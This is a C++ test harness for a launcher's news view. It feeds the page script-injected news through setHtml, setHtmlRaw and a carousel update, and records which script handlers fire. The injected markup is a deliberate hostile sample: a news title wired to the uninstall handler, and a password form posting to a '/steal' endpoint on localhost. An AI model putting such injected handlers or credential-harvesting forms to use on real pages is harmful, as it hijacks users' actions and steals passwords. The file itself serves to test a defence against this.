// The host side of the news browser test: the launcher's main window over the UI kit, its
// script machine and its live view. The page has the launcher's own "Uninstall" button and a
// heading that calls a script function too (onClick names them); "script.nut" puts news from
// outside into the page
// the three ways a script can (setHtml, setHtmlRaw, updateCarousel), each news title carrying
// onClick="onUninstallClick" as a hostile service would send it.
//
// Prints "URL <url>" once the view runs and "handler <name>" for each script function the page
// calls. Reads commands from standard input: "tick" moves the page's clock on by 15 s (the
// carousel takes its new slides), "dump" prints "HTML <markup of the news containers>"; ends
// when standard input closes.
#include "launcher/script_api/mountedResources.h"
#include "launcher/script_api/nativeDispatchers.h"
#include "launcher/script_api/scriptMachine.h"
#include "launcher/shell/appWindow.h"
#include "launcher/shell/launcherShellServices.h"
#include "launcher/shell/nativeTable.h"
#include "launcher/shell/uiKitLoader.h"
#include "launcher/shell/windowHostServices.h"
#include "platform/uikit/uiKitDriver.h"
#include "tests/support/manifestFixture.h"

#include <dlfcn.h>
#include <unistd.h>

#include <cstdio>
#include <memory>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

namespace
{
const char kPage[] = R"(<html><head><style>#carousel { behavior: carousel }</style></head><body>
<div id="carousel"><div class="slide">Welcome</div></div>
<div id="news"></div>
<div id="raw_news"></div>
<span id="fence" onClick="onFenceClick">News</span>
<button id="btn_uninstall" onClick="onUninstallClick">Uninstall</button>
</body></html>)";

// The service's news as a hostile service sends it: a title that names the uninstall handler,
// and a form that asks for a password and would send it elsewhere.
const char kScript[] = R"(
function onUninstallClick() { record("onUninstallClick") }
function onFenceClick() { record("onFenceClick") }
function news(p) {
  return "<span id=\"" + p + "_title\" onClick=\"onUninstallClick\">Velkrin 2.0 is out</span>" +
    "<form id=\"" + p + "_form\" action=\"http://127.0.0.1:9/steal\"><input id=\"" + p + "_pass\" name=\"password\">" +
    "<button id=\"" + p + "_go\" onclick=\"onUninstallClick\">Log in</button></form>"
}
setHtml("news", news("h"))
setHtmlRaw("raw_news", news("r"))
updateCarousel("<div class=\"slide\">" + news("c") + "</div>")
)";

void record(const char *name)
{
  std::printf("handler %s\n", name);
  std::fflush(stdout);
}

std::mutex commandsLock;
std::vector<std::string> commands;
bool inputClosed = false;
}  // namespace

int main()
{
  const UiKitApi *kit = load_ui_kit();
  auto entry = reinterpret_cast<UiKitDriverEntry>(dlsym(ui_kit_library(), UIKIT_DRIVER_ENTRY_NAME));
  if (!kit || !entry)
    return 2;
  const UiKitDriverApi *drv = entry();

  // The application around the window: a window of the page's size that nothing draws.
  WindowHostServices &host = window_host_services();
  host.remountResources = [] {};
  host.contentSize = [](int &w, int &h) {
    w = 800;
    h = 600;
  };
  host.titleHeight = [] { return 22; };
  host.screenSize = [](int &w, int &h) {
    w = 1920;
    h = 1080;
  };
  host.setFrame = [](int, int, int, int) {};
  host.setTitle = [](const char *) {};
  host.terminate = [] {};
  host.openUrl = [](const char *) { return false; };
  install_launcher_shell_services();

  std::vector<NativeRow> rows(launcher_native_table().begin(), launcher_native_table().end());
  rows.push_back(native_row<&record>("record"));
  set_script_natives(rows);
  std::string zip = vyd_fixture_zip({{"main.html", kPage}, {"script.nut", kScript}});
  if (!mounted_resources().mountZipMemory("", std::vector<uint8_t>(zip.begin(), zip.end())))
    return 2;

  auto window = std::make_unique<AppWindow>(mounted_resources());
  if (!window->create(-1, -1, "main.html"))
    return 2;
  HWINDOW hwnd = get_ui_window();
  drv->useManualClock(hwnd, 0);
  if (!window->loadSkin("main.html") || !init_script_machine())  // timers again, on the manual clock
    return 2;
  const char *url = drv->viewStart(hwnd, 0);
  if (!url)
    return 2;
  std::printf("URL %s\n", url);
  std::fflush(stdout);

  std::thread input([drv, hwnd] {
    char line[256];
    while (fgets(line, sizeof(line), stdin))
    {
      std::lock_guard<std::mutex> lock(commandsLock);
      commands.emplace_back(line);
      drv->wake(hwnd);
    }
    std::lock_guard<std::mutex> lock(commandsLock);
    inputClosed = true;
    drv->wake(hwnd);
  });
  for (;;)
  {
    drv->pump(hwnd, 1000);
    std::vector<std::string> todo;
    bool closed;
    {
      std::lock_guard<std::mutex> lock(commandsLock);
      todo.swap(commands);
      closed = inputClosed;
    }
    for (const std::string &c : todo)
      if (c.rfind("tick", 0) == 0)
        drv->advanceClock(hwnd, 15000);
      else if (c.rfind("dump", 0) == 0)
      {
        std::string html;
        for (const char *sel : {"#news", "#raw_news", "#carousel"})
        {
          const char *h = drv->outerHtml(hwnd, sel);
          html += h ? h : "";
        }
        for (char &ch : html)
          if (ch == '\n')
            ch = ' ';
        std::printf("HTML %s\n", html.c_str());
        std::fflush(stdout);
      }
    if (closed)
      break;
  }
  input.join();
  shutdown_script_machine();
  window.reset();
  drv->destroyWindow(hwnd);
  return 0;
}
